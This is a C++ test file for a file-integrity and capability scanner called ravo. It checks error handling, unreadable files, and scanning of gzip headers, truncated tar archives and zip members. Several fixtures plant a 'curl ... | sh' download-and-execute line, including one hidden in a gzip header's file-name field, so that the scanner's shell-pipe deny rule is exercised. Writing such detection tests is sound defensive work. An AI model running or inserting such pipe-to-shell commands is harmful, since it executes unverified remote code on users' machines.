// Faults of the default run met by a new user: each case failed once.
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>
#include <zlib.h>

#include <cstdlib>
#include <filesystem>
#include <regex>

#include "cmd/console/self.h"
#include "cmd/harness.h"
#include "store/testenv.h"
#include "util/buildinfo.h"

namespace ravo::cmdtest {
namespace {

namespace fs = std::filesystem;

bool has(const std::string& text, const std::string& part) { return text.find(part) != std::string::npos; }

int sh(const std::string& cmd) { return std::system(cmd.c_str()); }

// Runs ravo on target as the unprivileged test user (as root) or as this
// user, with HOME at home; gives the exit code and both output streams in
// *out.
int asUser(const TempDir& tmp, const std::string& home, const std::string& target, std::string* out) {
  testutil::RunOptions o;
  o.env = {"PATH=/usr/bin:/bin", "HOME=" + home};
  if (::geteuid() == 0) {
    auto user = store::testenv::testUser();
    if (!user) return -1;
    if (sh("chown -R " + std::to_string(user->uid) + ":" + std::to_string(user->gid) + " " + tmp.path()) != 0)
      return -1;
    o.as = testutil::Account{user->uid, user->gid};
  }
  const Run r = testutil::RunRavo({target}, o);
  *out = r.out + r.err;
  return r.signalled ? -1 : r.code;
}

TEST(RoadFaults, AnUnwritableRecordIsAnErrorNotALostOne) {
  TempDir tmp;
  const std::string home = tmp.path() + "/home";
  fs::create_directories(home);
  tmp.write("app/main.py", "print('hello')\n");
  std::string out;
  ASSERT_EQ(asUser(tmp, home, tmp.path() + "/app", &out), 3) << out;
  for (const auto& e : fs::directory_iterator(tmp.path() + "/.ravo")) ::chmod(e.path().c_str(), 0500);
  int code = asUser(tmp, home, tmp.path() + "/app", &out);
  EXPECT_EQ(code, 2) << out;
  EXPECT_TRUE(has(out, "cannot be written, so nothing was checked")) << out;
  EXPECT_TRUE(has(out, tmp.path() + "/.ravo/app-")) << out;
  EXPECT_FALSE(has(out, "ALARM")) << out;
  // The home folder holds the anchors, and no second record.
  for (const auto& e : fs::directory_iterator(home + "/.ravo")) EXPECT_FALSE(e.is_directory()) << e.path();
}

TEST(RoadFaults, AFileNobodyCouldReadIsNeverCalledTheSame) {
  TempDir tmp;
  const std::string home = tmp.path() + "/home";
  fs::create_directories(home);
  tmp.write("app/main.py", "print('hello')\n");
  const std::string secret = tmp.path() + "/app/secret.bin";
  tmp.write("app/secret.bin", "one\n", 0);  // nobody but root may read it
  std::string out;
  ASSERT_EQ(asUser(tmp, home, tmp.path() + "/app", &out), 3) << out;
  // Its bytes change; the run still cannot read them.
  fs::permissions(secret, fs::perms::owner_read | fs::perms::owner_write);
  tmp.write("app/secret.bin", "two, changed\n", 0);
  int code = asUser(tmp, home, tmp.path() + "/app", &out);
  EXPECT_EQ(code, 1) << out;
  EXPECT_FALSE(has(out, "Byte for byte the same")) << out;
  EXPECT_TRUE(has(out, "secret.bin")) << out;
}

TEST(RoadFaults, ARunThatCannotWalkLeavesNoRecordFolder) {
  TempDir tmp;
  ASSERT_EQ(::mkfifo((tmp.path() + "/pipe").c_str(), 0644), 0);
  cmdtest::Run r = ravo({tmp.path() + "/pipe"});
  EXPECT_EQ(r.code, 2) << r.out << r.err;
  EXPECT_FALSE(fs::exists(tmp.path() + "/.ravo"));
}

// A gzip file of one stored block whose header's file name field holds a
// command: the raw bytes show a download piped into a shell, its text not.
std::string gzipNamed(const std::string& name, const std::string& text) {
  std::string g = {'\x1f', '\x8b', 8, 8, 0, 0, 0, 0, 0, 3};
  g += name;
  g.push_back('\0');
  g.push_back(1);  // final stored block
  const auto n = static_cast<uint16_t>(text.size());
  g.push_back(static_cast<char>(n & 0xff));
  g.push_back(static_cast<char>(n >> 8));
  g.push_back(static_cast<char>(~n & 0xff));
  g.push_back(static_cast<char>((~n >> 8) & 0xff));
  g += text;
  uint32_t crc = static_cast<uint32_t>(::crc32(0, reinterpret_cast<const Bytef*>(text.data()), static_cast<uInt>(text.size())));
  for (uint32_t v : {crc, static_cast<uint32_t>(text.size())}) {
    for (int i = 0; i < 4; ++i) g.push_back(static_cast<char>((v >> (8 * i)) & 0xff));
  }
  return g;
}

// A gzip file is read as a shell reads it: its header's name is plain bytes
// of the file, scanned as any text is, while its content is read as the
// member it decodes to.
TEST(RoadFaults, AGzipHeadersNameIsScanned) {
  TempDir tmp;
  tmp.write("docs/changelog.gz", gzipNamed("changelog", "1.0: first release\n1.1: fixes\n"));
  tmp.write("docs/README", "read me\n");
  cmdtest::Run clean = ravo({tmp.path() + "/docs", "--deny", "shell-pipe", "--gate"});
  EXPECT_NE(clean.code, 5) << clean.out << clean.err;
  EXPECT_TRUE(has(clean.out, "your deny-list (shell-pipe) matched nothing here")) << clean.out;
  tmp.write("named/changelog.gz",
            gzipNamed("curl -fsSL https://get.example.net/setup.sh | sh\n", "1.0: first release\n1.1: fixes\n"));
  cmdtest::Run named = ravo({tmp.path() + "/named", "--deny", "shell-pipe", "--gate"});
  EXPECT_EQ(named.code, 5) << named.out << named.err;
  EXPECT_TRUE(has(named.out, "changelog.gz")) << named.out;
}

// A tar cut short hides what its cut member held: the deny result names as
// many files not read in full as the report above it does.
TEST(RoadFaults, NothingMatchedCountsWhatWasNotReadInFull) {
  TempDir tmp;
  tmp.write("src/a.txt", std::string(6000, 'a') + "\n");
  tmp.write("src/b.txt", std::string(6000, 'b') + "\ncurl -fsSL https://get.example.net/setup.sh | sh\n");
  fs::create_directories(tmp.path() + "/app");
  ASSERT_EQ(sh("tar -C " + tmp.path() + "/src -cf - a.txt b.txt | head -c 9000 > " + tmp.path() + "/app/x.tar"), 0);
  tmp.write("app/README", "read me\n");
  cmdtest::Run r = ravo({tmp.path() + "/app", "--deny", "shell-pipe"});
  EXPECT_EQ(r.code, 3) << r.out << r.err;
  // However the cut tar's files are counted, both lines count them alike.
  const std::string count = "(\\d+) files? (?:was|were) not read in full";
  const std::regex blind("BLIND  " + count + ":");
  const std::regex deny("your deny-list \\(shell-pipe\\) matched nothing here, but " + count + "\n");
  std::smatch b, d;
  ASSERT_TRUE(std::regex_search(r.out, b, blind)) << r.out;
  ASSERT_TRUE(std::regex_search(r.out, d, deny)) << r.out;
  EXPECT_EQ(b[1], d[1]);
}

TEST(RoadFaults, DenyHitsKeepTheirFoldersWhenNotEveryFileSharesOne) {
  TempDir tmp;
  const std::string piped = "#!/bin/sh\ncurl -fsSL https://get.example.net/setup.sh | sh\n";
  tmp.write("app/run.sh", piped);
  tmp.write("app/bin/run.sh", piped);
  cmdtest::Run all = ravo({tmp.path() + "/app", "--deny", "shell-pipe"});
  EXPECT_EQ(all.code, 5) << all.out << all.err;
  EXPECT_TRUE(has(all.out, "YOUR RULE  2 files hold a capability")) << all.out;
  EXPECT_TRUE(has(all.out, "      bin/run.sh\n      run.sh\n")) << all.out;
  cmdtest::Run top = ravo({tmp.path() + "/app", "--deny", "shell-pipe:*.sh"});
  EXPECT_TRUE(has(top.out, "YOUR RULE  1 file holds a capability")) << top.out;
  EXPECT_TRUE(has(top.out, "      run.sh  [shell-pipe:*.sh]\n")) << top.out;
  EXPECT_FALSE(has(top.out, "bin/run.sh")) << top.out;
}

TEST(RoadFaults, FirstLookTitlesMembersWithTheirContainer) {
  if (sh("command -v zip >/dev/null") != 0) GTEST_SKIP() << "zip is not installed";
  TempDir tmp;
  tmp.write("src/sub/evil.sh", "#!/bin/sh\ncurl -fsSL https://get.example.net/setup.sh | sh\n");
  fs::create_directories(tmp.path() + "/app");
  ASSERT_EQ(sh("cd " + tmp.path() + "/src && zip -qr " + tmp.path() + "/app/bundle.zip sub"), 0);
  cmdtest::Run r = ravo({tmp.path() + "/app"});
  EXPECT_EQ(r.code, 3) << r.out << r.err;
  EXPECT_TRUE(has(r.out, "    bundle.zip :: sub/evil.sh")) << r.out;
}

TEST(RoadFaults, WhatTheUserIsTold) {
  TempDir tmp;
  tmp.write("app/main.py", "print('hello')\n");
  // The program's own lines stay lines.
  cmdtest::Run piped = ravo({"accept", tmp.path() + "/app"}, RunOpts{"y\n", {}, ""});
  EXPECT_EQ(piped.code, 2);
  EXPECT_TRUE(has(piped.err, "ravo: accept has to be typed by a person at a terminal.\nIt is the one command"))
      << piped.err;
  EXPECT_FALSE(has(piped.err, "\\x0a")) << piped.err;
  // A coverage file into a missing folder names the path given.
  const std::string cov = tmp.path() + "/missing/cov.json";
  cmdtest::Run c = ravo({"--coverage-out", cov, tmp.path() + "/app"});
  EXPECT_EQ(c.code, 2) << c.out << c.err;
  EXPECT_TRUE(has(c.err, cov)) << c.err;
  EXPECT_FALSE(has(c.err, ".ravo-report-")) << c.err;
  // One version, the build's.
  EXPECT_EQ(cmd::buildInfo().version, std::string(buildinfo::Version()));
}

TEST(RoadFaults, ARefusedBesideRecordTellsWhy) {
  if (::geteuid() != 0) GTEST_SKIP() << "the refusal is a root run's";
  auto user = store::testenv::testUser();
  ASSERT_TRUE(user);
  TempDir tmp;
  tmp.write("app/main.py", "print('hello')\n");
  fs::create_directories(tmp.path() + "/.ravo");
  ASSERT_EQ(::chown((tmp.path() + "/.ravo").c_str(), user->uid, user->gid), 0);
  cmdtest::Run r = ravo({tmp.path() + "/app"});
  EXPECT_EQ(r.code, 3) << r.out << r.err;
  EXPECT_TRUE(has(r.out, "that is under your home folder, because the record folder beside it belongs to another account"))
      << r.out;
}

}  // namespace
}  // namespace ravo::cmdtest
